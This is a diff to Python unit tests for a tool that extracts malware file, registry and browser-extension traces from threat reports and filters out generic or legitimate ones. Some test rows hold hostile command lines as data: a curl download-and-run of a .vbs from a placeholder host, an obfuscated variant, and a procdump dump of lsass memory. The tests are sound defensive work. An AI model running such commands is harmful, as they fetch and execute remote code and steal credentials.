@@ -22,7 +22,8 @@ def outcome(function, *args):
 def extension_row(**fields):
     row = {"EXTID": "a" * 32, "EXTID-NAME": "Some Coupon Helper", "THREAT-TYPE": "adware",
            "OWNERSHIP-TRANSFER": "0", "TPCI-IDENTITY": "", "TPCI-VERIFY": "2", "NOTES": "",
-           "CONFIRM-MAL": "1", "TPCI-BEHAVIORAL": "", "SOURCE": "", "BROWSER": "chrome"}
+           "CONFIRM-MAL": "1", "TPCI-BEHAVIORAL": "", "SOURCE": "", "ARTICLE": "",
+           "BROWSER": "chrome", "TPCI-STORE-NAME": ""}
     row.update(fields)
     return row
 
@@ -37,10 +38,8 @@ class FileLocations(unittest.TestCase):
         (r"%USERPROFILE%\AppData\Roaming\Sessions\SMInit.exe", False,
          r"appdata+\Sessions\SMInit.exe"),
         (r"C:\Users\admin\AppData\Local\Temp\a1.exe", False, r"temp+\a1.exe"),
-        (r"C:\ProgramData\DRM\CLR\CLR.exe", False, r"commonappdata+\DRM\CLR\CLR.exe"),
         (r"C:\Documents and Settings\bob\Application Data\x1.dll", False, r"appdata+\x1.dll"),
         (r"AppData\Local\Temp\notepad1.exe", True, r"temp+\notepad1.exe"),
-        (r"\All Users\Application Data\libssp-0.dll", True, r"commonappdata+\libssp-0.dll"),
         # Left out.
         ("/etc/cron.hourly/cron.sh", False, "left out: not a Windows path"),
         ("/Library/LaunchAgents/com.x.plist", False, "left out: not a Windows path"),
@@ -64,6 +63,52 @@ class FileLocations(unittest.TestCase):
         (r"Messenger\BIN\msmsgs.exe", True, "left out: fragment, not a full location"),
         (r"%APPDATA%\Привет\x.exe", False, "left out: not representable in Windows-1252"),
         (r"%TEMP%\readme.txt", False, "left out: generic file name"),
+        # The common folders: no token of the scanner names them.
+        (r"C:\ProgramData\DRM\CLR\CLR.exe", False,
+         "left out: a folder the scanner's location tokens do not name"),
+        (r"\All Users\Application Data\libssp-0.dll", True,
+         "left out: a folder the scanner's location tokens do not name"),
+        # Generic names in shared folders; the same names in a family's own folder are kept.
+        (r"C:\Windows\Temp\cache.txt", False, "left out: a generic name in a shared folder"),
+        (r"%windir%\Temp\syslog", False, "left out: a generic name in a shared folder"),
+        (r"%TEMP%\~log", False, "left out: a generic name in a shared folder"),
+        (r"%TEMP%\notepad.exe", False, "left out: a generic name in a shared folder"),
+        (r"%WINDIR%\System32\spool\prtprocs\x64\banner.bmp", False,
+         "left out: a generic name in a shared folder"),
+        (r"%APPDATA%\Temp.NET\list.dat", False, r"appdata+\Temp.NET\list.dat"),
+        (r"%TEMP%\notepad1.exe", False, r"temp+\notepad1.exe"),
+        # Libraries and programs that legitimate setups install there.
+        (r"%WINDIR%\System32\oci.dll", False,
+         "left out: the name of a library or program that legitimate setups install"),
+        (r"C:\windows\temp\hpqhvind.exe", False,
+         "left out: the name of a library or program that legitimate setups install"),
+        (r"%SystemRoot%\System32\msvcp140.dll", False,
+         "left out: the name of a library or program that legitimate setups install"),
+        # Temporary-file names of OLE, Office, Indy, installers and archivers.
+        (r"%TEMP%\~DF1E06.tmp", False,
+         "left out: a temporary-file name that legitimate software makes"),
+        (r"%TEMP%\Indy0037C632.tmp", False,
+         "left out: a temporary-file name that legitimate software makes"),
+        (r"%TEMP%\KB943729.log", False,
+         "left out: a temporary-file name that legitimate software makes"),
+        (r"%windir%\Temp\dd_vcredist", False,
+         "left out: a temporary-file name that legitimate software makes"),
+        (r"%TEMP%\7zOC35416EE\Quiz1.exe", False,
+         "left out: a temporary-file name that legitimate software makes"),
+        (r"C:\Windows\Temp\AAD30E0F.tmp", False,
+         "left out: a temporary-file name that legitimate software makes"),
+        (r"%TEMP%\CVRG72B5.tmp.cvr", False, r"temp+\CVRG72B5.tmp.cvr"),  # not Office's hex form
+        # Names made afresh on every infection.
+        (r"%TEMP%\fl637136486220077590.data", False, "left out: a per-infection random name"),
+        (r"C:\Windows\Temp\934F.ps1", False, "left out: a per-infection random name"),
+        (r"C:\Users\a\AppData\Local\Temp\XKNqbpzl.txt", False,
+         "left out: a per-infection random name"),
+        (r"%windir%\Temp\xpsrchvw.ps1", False, r"systemroot+\Temp\xpsrchvw.ps1"),
+        # Windows' own files wherever they live below the Windows folder.
+        (r"%SystemRoot%\NTDS\Ntds.dit", False,
+         "left out: imitates a file of Windows in a system folder"),
+        (r"C:\Windows\System32\Drivers\etc\hosts", False,
+         "left out: imitates a file of Windows in a system folder"),
     ]
 
     def test_cases(self):
@@ -101,6 +146,15 @@ class RegistryLocations(unittest.TestCase):
         (r"(HKLM|HKCU)\Software\X", "left out: field separator or control character"),
         (r"Software\Microsoft\ShipTr", "left out: no registry root"),
         (r"HKCU\Software\%USER_NAME%", "left out: not concrete (placeholder, wildcard or folder)"),
+        (r"HKCU\Software\Microsof\Windows", "left out: a misspelt key of Windows or mainstream "
+                                              "software (the source's typo)"),
+        (r"HKLM\Software\NFC", "left out: a vendor key with a generic name"),
+        (r"HKLM\SOFTWARE\App\AppX70162486c7554f7f80f481985d67586d\Application",
+         ("key", "HKEY_LOCAL_MACHINE",
+          r"\SOFTWARE\App\AppX70162486c7554f7f80f481985d67586d\Application")),
+        (r"HKLM\SOFTWARE\Microsoft\ Windows\CurrentVersion", "left out: malformed registry path"),
+        (r"HKCU\Software\Classes\lnkfile\CurVer",
+         ("key", "HKEY_CURRENT_USER", r"\Software\Classes\lnkfile\CurVer")),
     ]
     VALUES = [
         (r"HKCU\Software\Microsoft\Windows\CurrentVersion\Run", "evilupd",
@@ -113,6 +167,10 @@ class RegistryLocations(unittest.TestCase):
          "left out: a value of a Windows setting"),
         (r"HKCU\Control Panel\Cursors", "AppStarting", "left out: a value of a Windows setting"),
         (r"HKCU\Software\X", "", "left out: default value"),
+        (r"HKCU\Software\Microsoft\Windows\CurrentVersion\Run", "update",
+         "left out: a generic autostart value name"),
+        (r"HKCU\Software\Microsoft\Windows\CurrentVersion\RunOnce", "@RANDOM@",
+         "left out: not concrete (placeholder, wildcard or folder)"),
     ]
 
     def test_keys(self):
@@ -199,6 +257,197 @@ class BrowserExtensions(unittest.TestCase):
                 self.assertIn(rule, outcome(ct.records_of, candidate, withdrawn))
 
 
+class ExtensionEvidence(unittest.TestCase):
+    def candidate(self, source, ext_id, evidence):
+        return ct.Candidate(source, "Adware.BrowserExtension.X", "extension", ext_id,
+                            evidence=evidence)
+
+    def test_an_id_needs_a_write_up_or_two_independent_lists(self):
+        ids = {name: name[0] * 32 for name in ("aw", "bs", "cg", "dw")}
+        candidates = [
+            self.candidate("palant-list", ids["aw"], "write-up"),
+            self.candidate("sentry", ids["aw"], "sentry"),
+            # The sentry list and a row imported from it are one source, not two.
+            self.candidate("sentry", ids["bs"], "sentry"),
+            self.candidate("chrome-mal-ids", ids["bs"], "sentry"),
+            self.candidate("sentry", ids["cg"], "sentry"),
+            self.candidate("chrome-mal-ids", ids["cg"], "gnyman"),
+            # A write-up does not bring back what another rule left out.
+            self.candidate("chrome-mal-ids", ids["dw"], "write-up"),
+        ]
+        withdrawn = {ids["dw"]: ct.SOLD_RULE}
+        counts = ct.judge_extension_evidence(candidates, withdrawn)
+        self.assertEqual(withdrawn, {ids["bs"]: ct.ONE_LIST_RULE, ids["dw"]: ct.SOLD_RULE})
+        self.assertEqual(counts["kept: a named campaign or an analyst's write-up"], 1)
+        self.assertEqual(counts["kept: two independent lists"], 1)
+        self.assertEqual(counts[f"left out: {ct.ONE_LIST_RULE}"], 1)
+
+    def test_what_a_row_rests_on(self):
+        sentry = "https://github.com/toborrm9/malicious_extension_sentry"
+        cases = [
+            (dict(SOURCE=sentry, ARTICLE=sentry, NOTES="Stage 5A static analysis confirmed "
+                  "malicious behavior (risk_level=malicious, score=152)."), "sentry"),
+            (dict(SOURCE=sentry, NOTES="YowGames cursor farm. Install tracking."), "write-up"),
+            (dict(SOURCE="https://github.com/gnyman/chromium-mal-ids"), "gnyman"),
+            (dict(SOURCE="https://secureannex.com/blog/some-analysis/"), "write-up"),
+            (dict(SOURCE="", ARTICLE="https://www.zdnet.com/article/x/"), "write-up"),
+            (dict(SOURCE="", ARTICLE=""), "chrome-mal-ids"),
+        ]
+        for fields, evidence in cases:
+            with self.subTest(fields=fields):
+                row = extension_row(**fields)
+                self.assertEqual(ct.row_evidence(row), evidence)
+
+    def test_a_sold_extension_is_left_out_under_every_id_and_browser(self):
+        rows = [
+            # Flagged for Chrome; the Edge store's listing of the same extension is not.
+            extension_row(EXTID="a" * 32,
+                          **{"EXTID-NAME": "Volume Max", "OWNERSHIP-TRANSFER": "1"}),
+            extension_row(EXTID="b" * 32, BROWSER="edge", **{"EXTID-NAME": "“Volume Max”"}),
+            # A campaign of sold extensions: one row flagged, the others not.
+            extension_row(EXTID="c" * 32, NOTES="RedDirection campaign (Koi Security).",
+                          **{"OWNERSHIP-TRANSFER": "1"}),
+            extension_row(EXTID="d" * 32, BROWSER="edge", NOTES="RedDirection / Koi campaign."),
+            # No list flags it; the tool's own list of sold extensions does.
+            extension_row(EXTID="klbibkeccnjlkjkiokjodocebajanakg",
+                          **{"EXTID-NAME": "The Great Suspender"}),
+            extension_row(EXTID="e" * 32, **{"EXTID-NAME": "An Adware Clone"}),
+        ]
+        withdrawn = {}
+        kept = [c.location for c in ct.chrome_mal_ids_candidates(rows, withdrawn)
+                if c.kind == "extension"]
+        self.assertEqual(kept, ["e" * 32])
+        self.assertEqual(set(withdrawn), {r["EXTID"] for r in rows[:5]})
+        self.assertTrue(all(rule == ct.SOLD_RULE for rule in withdrawn.values()))
+        # The other lists respect it.
+        sentry = ct.Candidate("sentry", "Adware.BrowserExtension.Generic", "extension", "b" * 32)
+        self.assertIn("sold or hijacked", outcome(ct.records_of, sentry, withdrawn))
+
+
+class RecordsThatCannotMatch(unittest.TestCase):
+    def test_folders_backups_and_subkeys_are_not_shipped_as_files_or_values(self):
+        cases = [
+            # A write-up's heading says what its items are.
+            (ct.adoc_candidate("Trojan.E", "Base directory for the collected data",
+                               r"%windir%\Temp\NPCSJDLFSD"),
+             "left out: a folder (the trace probe opens files only)"),
+            (ct.adoc_candidate("Trojan.E", "Backed up clean null.sys or beep.sys driver path",
+                               r"%windir%\Help\intel.chm"),
+             "left out: a saved copy of what the family replaced (the only clean copy)"),
+            (ct.adoc_candidate("Trojan.E", "Encrypted user-mode payloads files",
+                               r"%windir%\Temp\vmmmlog"),
+             ("file", [r"systemroot+\Temp\vmmmlog"])),
+            # A folder a source lists among its file names.
+            (ct.Candidate("eset", "Trojan.R", "file", r"%ALLUSERSPROFILE%\MediaCache"),
+             "left out: a folder (the trace probe opens files only)"),
+            # A subkey given as a value becomes the key, which the key rules then judge.
+            (ct.Candidate("eset", "Trojan.I", "value",
+                          r"HKEY_CURRENT_USER\SOFTWARE\Classes\lnkfile", value="Curver"),
+             ("registry key", [r"HKEY_CURRENT_USER|\SOFTWARE\Classes\lnkfile\Curver|"])),
+            (ct.Candidate("eset", "Trojan.I", "value",
+                          r"HKEY_CURRENT_USER\SOFTWARE\Classes\.zeros\shell\open",
+                          value="command"),
+             "left out: a key of Windows or mainstream software"),
+            # A registry path that may end in a key or a value: only the forms that match
+            # either way.
+            (ct.Candidate("unit42", "Trojan.Z", "regpath",
+                          r"HKCU\Software\Zeppelin\Keys\Public Key"),
+             ("registry key", [r"HKEY_CURRENT_USER|\Software\Zeppelin|"])),
+            (ct.Candidate("unit42", "Trojan.Z", "regpath",
+                          r"HKLM\System\CurrentControlSet\Services\evilsvc\Parameters\Dll"),
+             ("registry key",
+              [r"HKEY_LOCAL_MACHINE|\System\CurrentControlSet\Services\evilsvc|"])),
+            (ct.Candidate("unit42", "Trojan.Z", "regpath",
+                          r"HKCU\Console\QuickEdit"),
+             "left out: a registry path that may be a key or a value"),
+        ]
+        for candidate, expected in cases:
+            with self.subTest(location=candidate.location):
+                self.assertEqual(outcome(ct.records_of, candidate, {}), expected)
+
+    def test_a_heuristic_list_name_without_extension_may_be_a_folder(self):
+        row = {"kind": "file", "location": r"%temp%\TrendMicroUpdate",
+               "context_family_or_report": "ECCENTRICBANDWAGON", "source_file": "x.jsonl"}
+        self.assertEqual(ct.extracted_candidates("mitre-attack", row, "X").value,
+                         "a folder (the trace probe opens files only)")
+
+
+class NewSources(unittest.TestCase):
+    def test_only_what_the_software_creates_is_its_trace(self):
+        cases = [
+            ("[X] drops a copy of itself to `%TEMP%\\svjhost.exe` and runs it.",
+             r"%TEMP%\svjhost.exe", True),
+            ("[X] has created a service named `Y` at `HKLM\\SYSTEM\\CurrentControlSet\\"
+             "Services\\DeviceSync\\`.",
+             r"HKLM\SYSTEM\CurrentControlSet\Services\DeviceSync", True),
+            ("[X] reads the MachineGuid from `HKLM\\SOFTWARE\\Microsoft\\Cryptography`.",
+             r"HKLM\SOFTWARE\Microsoft\Cryptography", False),
+            ("[X] writes logs. It steals cookies from `%APPDATA%\\Mozilla\\x.sqlite`.",
+             r"%APPDATA%\Mozilla\x.sqlite", False),
+            ("[X] drops files.", r"%TEMP%\other.exe", None),
+        ]
+        for text, location, created in cases:
+            with self.subTest(location=location):
+                self.assertEqual(ct.creates_location(text.replace("\\\\", "\\"), location),
+                                 created)
+
+    def test_from_command_lines_only_what_they_write(self):
+        cases = [
+            ("cmd.exe /c copy %WINDIR%\\temp\\a.7z C:\\inetpub\\wwwroot\\11\\11.zip",
+             [r"C:\inetpub\wwwroot\11\11.zip"]),
+            ("reg add 'hkcu\\software\\x' /v 'Shell' "
+             "/d 'explorer.exe %LOCALAPPDATA%\\S\\s02.exe' -f",
+             [r"%LOCALAPPDATA%\S\s02.exe"]),
+            ("curl -s http://x/y -o %temp%\\a.vbs & start %temp%\\a.vbs", [r"%temp%\a.vbs"]),
+            # The 9s go at run time (%c:9=%): the written name is not the one in the text.
+            ("set c=cu9rl -o %temp%\\2m.v9bs & call %c:9=%", []),
+            ("arp -a", []),
+        ]
+        for command, paths in cases:
+            with self.subTest(command=command):
+                self.assertEqual(ct.written_paths(command), paths)
+
+    def test_heuristic_rows_are_judged_by_report(self):
+        def row(location, context, kind="file"):
+            return {"kind": kind, "location": location, "context_family_or_report": context,
+                    "source_file": context}
+        cases = [
+            (row(r"C:\ProgramData\aBTxr.pdf", "iocs/TA551_2020-12-09-TA551-IOCs-for-IcedID.txt"),
+             "Trojan.X", "a per-infection random name"),
+            (row(r"C:\Windows\Temp\nb.exe", "Talks_Threat_Sighting_Operation_Wocao.yml"),
+             "Trojan.X", "attacker tools and system binaries, not a family's traces"),
+            (row(r"c:\windows\temp\procdump64 -accepteula -ma lsass.exe", "a.json [A]"),
+             "Trojan.X", "a command line, not a location"),
+            (row(r"HKCU\Software\Zeppelin\Keys\Public Key", "iocs/Zeppelin_IOCs.text", "reg"),
+             "Trojan.X", ""),
+        ]
+        for r, family, rule in cases:
+            with self.subTest(location=r["location"]):
+                candidate = ct.extracted_candidates("unit42", r, "X")
+                self.assertEqual(candidate.family if not rule else candidate.value,
+                                 family if not rule else rule)
+
+
+class CurationDate(unittest.TestCase):
+    def test_the_date_is_checked_against_the_data(self):
+        import tempfile
+        with tempfile.TemporaryDirectory() as work:
+            datasets = Path(work)
+            (datasets / "browser-extensions").mkdir()
+            (datasets / "browser-extensions" / "chrome-mal-ids-meta.csv").write_text(
+                '"EXTID","DATE-ADD"\n"a","2026-05-28"\n', encoding="utf-8")
+            ct.check_curation_date("2026-05-28 00:00:00", datasets)
+            for date in ("2026-05-27 23:59:59", "2026-13-01 00:00:00", "2026-06-01"):
+                with self.subTest(date=date), self.assertRaises(SystemExit):
+                    ct.check_curation_date(date, datasets)
+
+    def test_the_shipped_database_carries_its_curation_date(self):
+        lines = (REPO / "resources" / "traces.txt").read_text(encoding="utf-8").splitlines()
+        dated = [line for line in lines if line.startswith(ct.CURATED_PREFIX)]
+        self.assertEqual(dated, [ct.CURATED_PREFIX + ct.CURATION_DATE])
+        self.assertRegex(ct.CURATION_DATE, ct.CURATION_DATE_RE)
+
+
 class Sources(unittest.TestCase):
     def test_the_same_location_from_two_sources_is_shipped_once(self):
         ext_id = "d" * 32
@@ -223,7 +472,7 @@ class Sources(unittest.TestCase):
             r"or %windir%\Temp\NPCSJDLFSD",
             r"The dropper writes itself to disk and runs.",
         ])
-        self.assertEqual(list(ct.adoc_items(text)), [
+        self.assertEqual([item for _, item in ct.adoc_items(text)], [
             r"%APPDATA%\Sun\Javar\x.exe",
             r"HKEY_CURRENT_USER\Software\Classes\CLSID\{A7F7DE86-C5BF-4239-A220-BF7523F5501E}",
             r"%LOCALAPPDATA%\Microsoft\Mediia",
